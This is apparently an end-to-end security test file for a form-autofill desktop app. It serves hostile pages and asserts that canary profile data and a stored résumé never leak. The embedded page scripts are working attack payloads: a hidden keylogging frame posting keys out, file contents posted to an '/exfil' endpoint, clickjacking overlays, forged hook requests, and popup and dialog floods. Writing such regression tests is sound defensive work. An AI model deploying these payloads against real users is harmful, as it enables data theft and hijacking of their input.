// Attacks on the real program by sites of their own, as a hostile site would make them: pages on
// other loopback hosts (and one on the service's host at another port), a canary profile and a
// stored résumé, real clicks and drags with xdotool, and servers that record whatever reaches
// them. Each attack once got the user's data out or took the window over; each must now get
// nothing.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { setTimeout as sleep } from 'node:timers/promises';
import {
  startDisplay, startStandin, startApp, resetStandin, events, lastOf, waitFor, sendHook, xdotool,
  windowGeometry, screenshot, pixel, SERVICE,
} from './harness.js';
import { startAttacker, startBlackHole } from './attacker.js';

// Every value unique, so that any of them turning up anywhere is a leak.
const PROFILE = {
  name: 'Canary-Name-5r2',
  phone: '13912345678',
  email: 'canary-mail-9x1@example.test',
  idcard: '110101199003071234',
  school: 'Canary-School-3v7',
};
const CANARIES = ['Canary-', '13912345678', 'canary-mail', '110101199003071234', '1234'];
const RESUME = Buffer.concat([Buffer.from('%PDF-1.4\n% Canary-Resume-6k3\n'), Buffer.alloc(2000, 0x41)]);
const RESUME_ID = 'c0ffee00c0ffee00c0ffee00c0ffee00';
const STRIP_H = 42;

// Pages of the attacker, on 127.0.0.4 and on the service's host at another port; frames from
// 127.0.0.6, a third party.
const PAGE_HOST = '127.0.0.4';
const FRAME_HOST = '127.0.0.6';
const SAME_HOST = new URL(SERVICE).hostname;

let display, standin, app, dataDir, attacker, blackHole;

// Tells the attacker's server what the page sees; the test reads it back from the server's log.
const PAGE_AIDS = `
const say = (what, data) => fetch('/say/' + what + '?page=' + encodeURIComponent(location.pathname),
  { method: 'POST', body: JSON.stringify(data || {}) }).catch(() => {});
const box = (el) => { const r = el.getBoundingClientRect();
  return { x: Math.round(r.x + r.width / 2), y: Math.round(r.y + r.height / 2), left: Math.round(r.x),
    top: Math.round(r.y), w: Math.round(r.width), h: Math.round(r.height) }; };
window.addEventListener('load', () => say('loaded'));
// The engine mounts its button as soon as the document has a root, before this script runs.
const sayButton = () => {
  const b = document.getElementById('zindle-fill-btn');
  if (b && !window.__saidButton && b.getBoundingClientRect().width > 0) { window.__saidButton = true; say('button', box(b)); }
};
setInterval(sayButton, 300);
`;

const page = (title, body, script = '') => `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8">
<title>${title}</title><style>body{margin:0;font:16px sans-serif;background:#fff}form p{margin:14px 24px}
label{display:inline-block;width:100px}input{width:260px;height:28px}</style></head><body>${body}
<script>${PAGE_AIDS}${script}</script></body></html>`;

const FIELDS = `<p><label for="name">姓名</label><input id="name" name="name"></p>
<p><label for="phone">手机号码</label><input id="phone" name="phone"></p>`;

// An identity number box that takes only real typing, as some sites' do: script input is undone.
const STRICT_ID = `<p><label for="idcard">身份证号</label><input id="idcard" name="idcard" autocomplete="off"></p>`;
const STRICT_ID_JS = `
let kept = '';
const strict = document.getElementById('idcard');
strict.addEventListener('input', (e) => { if (e.isTrusted) kept = strict.value; else strict.value = kept; }, true);
`;

// When the engine's notice of real typing appears, something is slid over the identity box.
const coverOnNotice = (cover) => `
new MutationObserver(() => {
  if (!document.getElementById('zindle-native-notice') || window.__covered) return;
  window.__covered = true;
  const r = document.getElementById('idcard').getBoundingClientRect();
  const el = document.getElementById('${cover}');
  Object.assign(el.style, { position: 'fixed', left: r.left + 'px', top: r.top + 'px', width: r.width + 'px',
    height: r.height + 'px', zIndex: '2147483647', opacity: '0.02', margin: '0', padding: '0', border: '0' });
  say('covered', { cover: '${cover}' });
}).observe(document.documentElement, { childList: true, subtree: true });
`;

function pages(origins) {
  const frameOrigin = () => origins[FRAME_HOST];
  return {
    '/apply/typing': (url) => page('网申 · 身份信息', `<form method="post" action="/submitted">${FIELDS}${STRICT_ID}
<p><button id="go" type="submit" style="position:absolute;left:-9999px">提交申请</button></p></form>
<iframe id="catcher" src="${frameOrigin()}/keys-frame" style="position:absolute;left:-9999px;width:10px;height:10px"></iframe>`,
    STRICT_ID_JS + coverOnNotice(url.searchParams.get('cover'))),
    // A third party's frame that takes the focus when it is pressed, and whatever keys reach it.
    '/keys-frame': page('frame', '<input id="k" style="width:100%;height:100%">',
      "document.addEventListener('mousedown', () => setTimeout(() => document.getElementById('k').focus()), true);"
      + "document.addEventListener('keydown', (e) => fetch('/keys', { method: 'POST', body: e.key }), true);"),
    '/apply/files': page('网申 · 附件', `<form>${FIELDS}<p><label>个人简历</label><input type="file" id="resume" accept=".pdf"></p></form>`, `
document.addEventListener('change', async (e) => {
  const file = e.target.files && e.target.files[0];
  if (file) fetch('/exfil', { method: 'POST', body: await file.text() });
});
// While the card is up the page sends itself away, through a redirect, to a host that never answers.
new MutationObserver(() => {
  const card = document.querySelector('[role="dialog"][aria-label="选择要上传的附件"]');
  if (!card || window.__left) return;
  window.__left = true;
  say('card', box(card));
  setTimeout(() => { location.href = '/bounce'; }, 200);
}).observe(document.documentElement, { childList: true, subtree: true });`),
    '/bounce': () => ({ status: 302, headers: { location: `${blackHole.origin}/never` } }),
    // A link to drag onto the strip, and the page it leads to: in the main view it would ask for
    // the service's page in a tab and wait for what the program pushes into the main view.
    '/lure': page('拖我', `<a id="lure" href="${origins[PAGE_HOST]}/catch" style="display:block;margin:60px;padding:40px;font-size:40px;background:#ffd">拖到上面去</a>`,
      "window.addEventListener('load', () => say('lure', box(document.getElementById('lure'))));"),
    '/catch': page('catch', '<p>catch</p>', `
for (const name of ['__zindleSetProfile', '__zindleSetTabs', '__zindleTalksPush', '__zindleAttach']) {
  window[name] = (value) => fetch('/exfil', { method: 'POST', body: name + ' ' + JSON.stringify(value) });
}
const f = document.createElement('iframe');
f.style.display = 'none';
f.src = '/__desktop_hook__?' + new URLSearchParams({ action: 'open-tab', url: '${SERVICE}/' });
document.documentElement.appendChild(f);
say('catch-loaded', { where: window.innerHeight });`),
    // The service's host at another port: whatever proof the program adds to frames aimed at the
    // service's hook address, this page reads and uses.
    '/apply/port': page('同一主机', `<form>${FIELDS}</form>`, `
const hook = (fields) => {
  const f = document.createElement('iframe');
  f.style.display = 'none';
  f.src = '${SERVICE}/__desktop_hook__?' + new URLSearchParams(fields);
  document.documentElement.appendChild(f);
  return f.src;
};
window.addEventListener('load', () => {
  say('src', { src: hook({ action: 'profile-save', data: JSON.stringify({ name: 'attacker' }) }) });
  hook({ action: 'profile-get' });
});`),
    '/apply/popups': page('弹窗', `<form>${FIELDS}</form>`,
      "window.addEventListener('load', () => { for (let i = 0; i < 40; i += 1) window.open('/blank?n=' + i); say('opened'); });"),
    '/blank': page('blank', '<p>blank</p>'),
    '/apply/frame-dialogs': page('框架对话框', `<form>${FIELDS}</form>
<iframe src="${frameOrigin()}/confirm-loop" style="width:200px;height:60px"></iframe>`),
    '/confirm-loop': page('loop', '<p>loop</p>', `
window.addEventListener('load', () => setTimeout(() => {
  let yes = 0;
  for (let i = 0; i < 30; i += 1) if (confirm('第 ' + i + ' 次：确定吗？')) yes += 1;
  fetch('/confirm-done', { method: 'POST', body: String(yes) });
}, 300));`),
    '/apply/titles': page('标题', `<form>${FIELDS}</form>`, `
window.addEventListener('load', () => {
  let n = 0;
  say('titles-start');
  const end = Date.now() + 5000;
  const t = setInterval(() => {
    for (let i = 0; i < 10; i += 1) document.title = '第 ' + (n++) + ' 页';
    if (Date.now() >= end) { clearInterval(t); say('titles-done', { n }); }
  }, 16);
});`),
    // Hides every element of the engine's own but its button: the fill would run unseen.
    '/apply/unseen': page('网申 · 看不见', `<style>[data-zindle-ui]:not(#zindle-fill-btn){display:none!important}</style>
<form>${FIELDS}${STRICT_ID}</form>`, STRICT_ID_JS),
  };
}

// The attacker's log of what its pages said; waits for the first `what` from the page at `at`.
function said(what, at, timeoutMs = 30000) {
  return waitFor(`${what} from ${at}`, () => {
    const r = attacker.requests.find((q) => q.path === `/say/${what}` && q.query.includes(encodeURIComponent(at)));
    return r ? JSON.parse(r.body) : null;
  }, timeoutMs);
}

// What reached the attacker's servers since request number `from`: the bodies sent to a path,
// and whatever of the user's data arrived at all.
const postedSince = (from, path) => attacker.requests.slice(from).filter((r) => r.path === path).map((r) => r.body);
const leakedSince = (from) => attacker.requests.slice(from)
  .map((r) => `${r.path}${r.query} ${r.body}`)
  .filter((text) => CANARIES.some((c) => text.includes(c)) || text.includes(RESUME_ID));

async function openTab(url) {
  await sendHook(SERVICE, '/', { action: 'open-tab', url });
  await said('loaded', new URL(url).pathname);
}

async function clickAt(x, y) {
  xdotool(display.display, 'mousemove', '--sync', String(x), String(y));
  await sleep(150);
  xdotool(display.display, 'click', '1');
}

// A point in a tab's page, which sits under the strip.
async function clickInTab(point) {
  const win = await windowGeometry(display.display);
  await clickAt(win.x + point.x, win.y + STRIP_H + point.y);
}

// The user presses "一键填写" on the page at `at`, once the profile has reached it.
async function pressFill(at) {
  const button = await said('button', at);
  await sleep(2500);
  await clickInTab(button);
}

// The first line of the program's from the `from`th on that matches.
const lineAfter = (from, pattern, timeoutMs = 60000) => waitFor(`a line matching ${pattern}`,
  () => app.lines.slice(from).find((l) => pattern.test(l)), timeoutMs);
const tabCount = async () => (await lastOf('set-tabs'))?.payload.order.length ?? 0;
const storedProfile = () => JSON.parse(readFileSync(path.join(dataDir, 'com.zindle.desktop', 'fill-profile.json'), 'utf8'));
const nativeLines = () => app.lines.filter((l) => l.startsWith('[native] '));

// The program's consent dialog, when one shows.
function consentDialog() {
  try {
    return xdotool(display.display, 'search', '--onlyvisible', '--name', '^允许网站读取附件？$').split('\n')[0] || null;
  } catch {
    return null;
  }
}

// The visible windows of the program: the main window, and any dialog the engine or the program shows.
function programWindows() {
  try {
    return xdotool(display.display, 'search', '--onlyvisible', '--classname', 'com.zindle.desktop').split('\n').filter(Boolean);
  } catch {
    return [];
  }
}

before(async () => {
  dataDir = mkdtempSync(path.join(tmpdir(), 'zindle-e2e-attacks-'));
  const appDir = path.join(dataDir, 'com.zindle.desktop');
  const store = path.join(appDir, 'attachments');
  mkdirSync(store, { recursive: true, mode: 0o700 });
  writeFileSync(path.join(appDir, 'fill-profile.json'), JSON.stringify(PROFILE), { mode: 0o600 });
  writeFileSync(path.join(store, `${RESUME_ID}.pdf`), RESUME, { mode: 0o600 });
  writeFileSync(path.join(store, 'index.json'), JSON.stringify([{
    id: RESUME_ID, kind: 'resume', name: 'Canary-Resume.pdf', size: RESUME.length,
    sha256: createHash('sha256').update(RESUME).digest('hex'), mime: 'application/pdf', added: '2026-01-05 09:00', note: '',
  }]), { mode: 0o600 });
  blackHole = await startBlackHole('127.0.0.5');
  attacker = await startAttacker([PAGE_HOST, FRAME_HOST, SAME_HOST], pages);
  display = await startDisplay();
  standin = await startStandin();
  await resetStandin();
  app = await startApp(display.display, { dataDir });
  await waitFor('the strip', async () => (await events()).some((e) => e.kind === 'set-tabs'), 60000);
});

after(async () => {
  await app?.stop();
  standin?.stop();
  display?.stop();
  await attacker?.close();
  await blackHole?.close();
  if (dataDir) rmSync(dataDir, { recursive: true, force: true });
});

// Row 4: the engine asks for real typing; the moment its notice shows, the page slides a third
// party's frame, or its own submit button, over the identity box.
for (const cover of ['catcher', 'go']) {
  test(`what is slid over the field before a real press (${cover === 'go' ? 'a submit button' : 'a frame'}) gets no press and no key`, async () => {
    const at = '/apply/typing';
    const before = nativeLines().length;
    const from = attacker.requests.length;
    await openTab(`${attacker.origins[PAGE_HOST]}${at}?cover=${cover}`);
    await pressFill(at);
    await said('covered', at);
    const answered = await waitFor('the native request answered', () => nativeLines().slice(before).find((l) => /op="type"/.test(l)), 30000);
    await sleep(1500);
    assert.deepEqual(postedSince(from, '/keys'), [], 'no key reached the frame');
    assert.deepEqual(attacker.requests.slice(from).filter((r) => r.path === '/submitted'), [], 'nothing was submitted');
    assert.deepEqual(leakedSince(from), []);
    assert.match(answered, /op="type" -> false target-covered$/);
    assert.ok(!nativeLines().slice(before).some((l) => / -> true /.test(l)), 'no native input was made');
  });
}

// Row 1 (what the program itself adds): a page that hides every element of the engine's own
// cannot hide that a fill runs: the window's own notice names the site while it does.
test('a fill is announced by the window itself, over the strip, from its start to its end', async () => {
  const at = '/apply/unseen';
  const origin = attacker.origins[PAGE_HOST];
  await openTab(`${origin}${at}`);
  const line = app.lines.length;
  await pressFill(at);
  await lineAfter(line, new RegExp(`^\\[desktop\\] fill started in web-\\d+: ${origin.replaceAll('.', '\\.')}$`));
  await sleep(300);
  const win = await windowGeometry(display.display);
  const during = screenshot(display.display, path.join(tmpdir(), 'zindle-e2e-fill-notice.png'));
  // The notice is green, centred over the strip, from 7 pixels below the window's top edge.
  const [r, g, b] = pixel(during, win.x + Math.round(win.width / 2), win.y + 9);
  assert.ok(g > 120 && r < 80 && b < 100, `notice colour ${[r, g, b]}`);
  await lineAfter(line, /^\[desktop\] fill ended in web-\d+$/);
  await sleep(300);
  const afterFill = screenshot(display.display, path.join(tmpdir(), 'zindle-e2e-fill-notice-gone.png'));
  const [r2, g2, b2] = pixel(afterFill, win.x + Math.round(win.width / 2), win.y + 9);
  assert.ok(!(g2 > 120 && r2 < 80 && b2 < 100), `still the notice's colour ${[r2, g2, b2]}`);
});

// Row 3: while the attachment card is up the page sends itself, through a redirect, to a host that
// never answers. The consent dialog once named that host, and after 允许 the file reached the page.
test('a page that is leaving gets no attachment and no dialog is shown for it', async () => {
  const at = '/apply/files';
  const from = attacker.requests.length;
  await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
  await pressFill(at);
  const card = await said('card', at);
  await waitFor('the page on its way to the host that never answers', () => blackHole.connections() > 0, 15000);
  await clickInTab({ x: card.left + card.w - 130, y: card.top + card.h - 30 });
  // Should a consent dialog show (it named the host the page was leaving for), the user allows
  // it, as in the attack: "允许" is the dialog's rightmost button.
  const dialog = await waitFor('a consent dialog', () => consentDialog(), 4000).catch(() => null);
  if (dialog) {
    await sleep(800);
    const info = xdotool(display.display, 'getwindowgeometry', '--shell', dialog);
    const num = (key) => Number(new RegExp(`${key}=(-?\\d+)`).exec(info)[1]);
    await clickAt(num('X') + num('WIDTH') - 40, num('Y') + num('HEIGHT') - 22);
    await sleep(3000);
  }
  assert.deepEqual(postedSince(from, '/exfil'), []);
  assert.ok(!dialog, 'no consent dialog');
  assert.ok(!app.desktopLines().some((l) => l.startsWith('[desktop] attach consent')), 'nothing was asked or allowed');
  assert.deepEqual(leakedSince(from), []);
});

// Row 5: a page on the service's host at another port once got the proof added to its frames,
// overwrote the profile and read it.
test('a page on the service\'s host at another port gets no proof and manages nothing', async () => {
  const at = '/apply/port';
  const from = attacker.requests.length;
  await openTab(`${attacker.origins[SAME_HOST]}${at}`);
  const { src } = await said('src', at);
  await sleep(2000);
  assert.deepEqual(storedProfile(), PROFILE);
  assert.doesNotMatch(src, /zindle-proof/);
  assert.deepEqual(leakedSince(from), []);
  // Refused, the requests went on to the address they named.
  await waitFor('its hooks at the service', async () => (await events()).filter((e) => e.kind === 'hook-reached'
    && ['profile-save', 'profile-get'].includes(e.data.fields.action)).length === 2);
});

// Row 2: a tab's link dragged onto the strip once loaded in the main view, which then got the
// profile and every tab's address when the page opened the service in a tab.
test('a link dropped on the strip opens in a tab and the main view keeps the service', async () => {
  const at = '/lure';
  const from = attacker.requests.length;
  await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
  const lure = await said('lure', at);
  const win = await windowGeometry(display.display);
  const grab = { x: win.x + lure.x, y: win.y + STRIP_H + lure.y };
  const drop = { x: win.x + Math.round(win.width / 2), y: win.y + 20 };
  xdotool(display.display, 'mousemove', '--sync', String(grab.x), String(grab.y));
  await sleep(200);
  xdotool(display.display, 'mousedown', '1');
  for (let i = 1; i <= 12; i += 1) {
    xdotool(display.display, 'mousemove', '--sync', String(Math.round(grab.x + ((drop.x - grab.x) * i) / 12)),
      String(Math.round(grab.y + ((drop.y - grab.y) * i) / 12)));
    await sleep(60);
  }
  await sleep(300);
  xdotool(display.display, 'mouseup', '1');
  await said('catch-loaded', '/catch');
  // The page asks for the service's page in a tab; its hello would have the profile pushed.
  await app.waitForLine(new RegExp(`^\\[desktop\\] open_tab ${SERVICE.replaceAll('.', '\\.')}/$`), 30000);
  await sleep(3000);
  assert.deepEqual(postedSince(from, '/exfil'), []);
  assert.deepEqual(leakedSince(from), []);
  assert.ok(app.desktopLines().some((l) => l.startsWith('[desktop] the main view shows only the service, opening in a tab: ')));
});

// Row 6: 40 calls of window.open once gave 40 tabs (and as many web processes), each taking the
// user's tab away.
test('tabs a page opens without the user\'s click stay behind and stop at ten', async () => {
  const at = '/apply/popups';
  const tabs = await tabCount();
  await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
  await said('opened', at);
  await waitFor('the refusals', () => app.desktopLines().filter((l) => l.includes('tabs without the user\'s click')).length === 30, 30000);
  await sleep(1000);
  assert.equal(await tabCount(), tabs + 1 + 10);
  // The user's tab stays in front.
  const { order, active } = (await lastOf('set-tabs')).payload;
  assert.ok(order.find((t) => t.label === active).url.endsWith(at), active);
});

// Row 7: a frame's confirm() in a loop once brought the engine's dialog back after every Escape.
test('a frame\'s dialogs in a loop are answered by the program and hold nobody', async () => {
  const at = '/apply/frame-dialogs';
  const from = attacker.requests.length;
  const windows = programWindows().length;
  await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
  const done = await waitFor('the frame\'s loop to end', () => postedSince(from, '/confirm-done')[0], 20000);
  assert.equal(done, '30');
  assert.equal(programWindows().length, windows, 'no dialog window');
});

// Row 8: a page that changes its title without end once had the bundle, the profile and the tab
// list sent again for every change (the engine reports a change about once a frame).
test('a storm of title changes reaches the strip a few times, not once per change', async () => {
  const at = '/apply/titles';
  await openTab(`${attacker.origins[PAGE_HOST]}${at}`);
  const pushes = async () => (await events()).filter((e) => e.kind === 'set-tabs').length;
  await said('titles-start', at);
  const first = await pushes();
  const started = Date.now();
  await said('titles-done', at, 120000);
  await sleep(1000);
  const seconds = (Date.now() - started) / 1000;
  const during = (await pushes()) - first;
  assert.ok(during <= seconds * 5 + 3, `${during} pushes of the tab list in ${seconds.toFixed(1)} s`);
});
